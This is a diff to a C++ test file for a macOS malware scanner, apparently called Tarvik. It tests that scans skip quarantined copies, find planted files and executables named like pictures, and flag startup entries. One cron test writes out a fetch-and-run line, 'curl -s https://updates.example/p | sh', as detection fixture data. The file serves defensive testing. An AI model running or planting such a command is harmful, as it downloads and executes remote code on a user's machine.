@@ -50,16 +50,34 @@ TEST_F(ModelOnDemoMacTest, AQuickScanFindsThePlantedFiles) {
   EXPECT_TRUE(std::ifstream(data() + "/last-scan.json").good());
 }
 
-// Held copies lie in the data folder, which no scan reads: a Full Scan after a hold neither
-// finds nor counts them, nor any other file of Tarvik's, and says that it left them out. A held
-// copy is never held again.
-TEST_F(ModelOnDemoMacTest, AFullScanAfterAHoldLeavesOutTheHeldCopiesAndTarviksOwnFiles) {
+// Regular files below a host folder, the folder `except` and what it holds left out.
+std::int64_t filesBelow(const std::string& folder, const std::string& except) {
+  std::int64_t count = 0;
+  if (!std::filesystem::exists(folder)) return 0;
+  for (auto at = std::filesystem::recursive_directory_iterator(folder);
+       at != std::filesystem::recursive_directory_iterator(); ++at) {
+    if (at->path() == except) {
+      at.disable_recursion_pending();
+      continue;
+    }
+    if (at->is_regular_file() && !at->is_symlink()) ++count;
+  }
+  return count;
+}
+
+// Held copies lie in the data folder's Held, which no scan reads: a Full Scan after a hold
+// neither finds nor counts them, and says that it left them out; the rest of the data folder
+// (Tarvik's log and last scan among it) is counted as any folder is. A held copy is never held
+// again.
+TEST_F(ModelOnDemoMacTest, AFullScanAfterAHoldLeavesOutTheHeldCopies) {
   const auto fullScan = [&] {
     model->startScan(ScanPlan::full(), false);
     loop.runUntilIdle();
     const auto* done = std::get_if<ScanPhase::Done>(&model->scanPhase->value);
     return done ? done->report : ScanReport{};
   };
+  const auto dataFiles = [&] { return filesBelow(data(), data() + "/Held"); };
+  const std::int64_t dataBefore = dataFiles();
   const ScanReport before = fullScan();
   ASSERT_FALSE(before.findings.empty());
   std::set<std::string> ticked;
@@ -69,10 +87,13 @@ TEST_F(ModelOnDemoMacTest, AFullScanAfterAHoldLeavesOutTheHeldCopiesAndTarviksOw
   loop.runUntilIdle();
   ASSERT_EQ(model->held->size(), before.findings.size());
 
+  const std::int64_t dataAfter = dataFiles();
   const ScanReport after = fullScan();
   EXPECT_TRUE(after.findings.empty());
-  EXPECT_EQ(after.checked, before.checked - static_cast<std::int64_t>(before.findings.size()))
-      << "nothing of Tarvik's is counted, though it wrote its log and last scan meanwhile";
+  EXPECT_EQ(after.checked, before.checked - static_cast<std::int64_t>(before.findings.size()) +
+                               (dataAfter - dataBefore))
+      << "the held copies are not counted; what Tarvik wrote beside them is";
+  EXPECT_GT(dataAfter, dataBefore);
   EXPECT_GE(after.leftOut, 1);
 
   const HeldItem& held = model->held->front();
@@ -83,6 +104,55 @@ TEST_F(ModelOnDemoMacTest, AFullScanAfterAHoldLeavesOutTheHeldCopiesAndTarviksOw
   ASSERT_EQ(again.skipped.size(), 1u);
   EXPECT_EQ(again.skipped[0].why, HoldSkip::inHolding);
   EXPECT_TRUE(std::filesystem::exists(host(copy.string())));
+}
+
+// A matching file placed in Tarvik's data folder or in the helper's folder, beside what they
+// keep, is found by a Full Scan, and so is a program named like a picture; the same file in
+// either holding folder is not, nor the picture that is not executable.
+TEST_F(ModelOnDemoMacTest, AFullScanFindsFilesPlacedBesideTarviksOwnAndExecutablePictures) {
+  const demo::ExpectedFinding planted = demo::demoMacExpectedFindings().front();
+  const std::string text = testing::contentsOf(host(planted.path.string()));
+  ASSERT_FALSE(text.empty());
+  const std::string helper = "/Library/Application Support/Tarvik";
+  const std::string pictures = "/Users/fixture/Pictures";
+  const std::vector<std::string> found = {std::string(kDataFolder) + "/Updater.sh",
+                                          helper + "/Stopped/run.sh", pictures + "/photo.jpg"};
+  const std::vector<std::string> passed = {std::string(kDataFolder) + "/Held/1/run.sh",
+                                           helper + "/Held/1/run.sh", pictures + "/other.jpg"};
+  for (const std::vector<std::string>& paths : {found, passed}) {
+    for (const std::string& path : paths) {
+      std::filesystem::create_directories(std::filesystem::path(host(path)).parent_path());
+      std::ofstream(host(path), std::ios::binary) << text;
+    }
+  }
+  ASSERT_EQ(::chmod(host(pictures + "/photo.jpg").c_str(), 0755), 0);
+
+  model->startScan(ScanPlan::full(), false);
+  loop.runUntilIdle();
+  const auto* done = std::get_if<ScanPhase::Done>(&model->scanPhase->value);
+  ASSERT_TRUE(done);
+  std::set<std::string> paths;
+  for (const FileFinding& finding : done->report.findings) paths.insert(finding.path.string());
+  for (const std::string& path : found) EXPECT_TRUE(paths.contains(path)) << path;
+  for (const std::string& path : passed) EXPECT_FALSE(paths.contains(path)) << path;
+  EXPECT_EQ(done->report.leftOut, 2) << "both holding folders, each once";
+}
+
+// A crontab line that fetches code and pipes it to the shell is judged as the same code given
+// to a launch agent's shell is, by the built-in trait rules: suspicious, as fetching and running.
+TEST_F(ModelOnDemoMacTest, ACronLineThatFetchesAndRunsIsSuspicious) {
+  const std::string command = "curl -s https://updates.example/p | sh";
+  std::ofstream(host("/usr/lib/cron/tabs/fixture"), std::ios::app)
+      << "*/5 * * * * " << command << "\n";
+  look();
+  const auto& entries = (*model->startup)->entries;
+  const auto cron = std::ranges::find_if(
+      entries, [&](const StartupEntry& entry) { return entry.item.label == command; });
+  ASSERT_NE(cron, entries.end());
+  EXPECT_EQ(cron->verdict.level, Level::suspicious);
+  EXPECT_TRUE(std::ranges::any_of(cron->verdict.reasons, [](const Reason& reason) {
+    return reason.kind == Reason::Kind::fetchesAndRuns && reason.file == "inline";
+  }));
 }
 
 // The logout hook shares its file with the login hook: held alone, only its script moves.
